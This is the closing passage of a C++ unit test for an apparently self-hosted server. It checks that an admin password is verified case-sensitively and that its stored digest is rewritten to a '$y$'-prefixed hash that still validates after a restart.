  Client c;
  ASSERT_TRUE(c.Open(s.port(), "old one"));
  Client wrong;
  EXPECT_FALSE(wrong.Open(s.port(), "old onE"));
  ASSERT_EQ(s.Stop(), 0);
  // Proved once, it is kept in the current form.
  ASSERT_EQ(sqlite3_open((root + "/state.db").c_str(), &db), SQLITE_OK);
  sqlite3_stmt* q = nullptr;
  sqlite3_prepare_v2(db, "SELECT value FROM settings WHERE key='admin_digest'", -1, &q, nullptr);
  ASSERT_EQ(sqlite3_step(q), SQLITE_ROW);
  const std::string now(static_cast<const char*>(sqlite3_column_blob(q, 0)),
                        static_cast<size_t>(sqlite3_column_bytes(q, 0)));
  sqlite3_finalize(q);
  sqlite3_close(db);
  EXPECT_EQ(now.rfind("$y$", 0), 0u) << now;
  ServerProcess again;
  ASSERT_TRUE(again.Start(root));
  Client after;
  EXPECT_TRUE(after.Open(again.port(), "old one"));
}

}  // namespace
}  // namespace orv::test
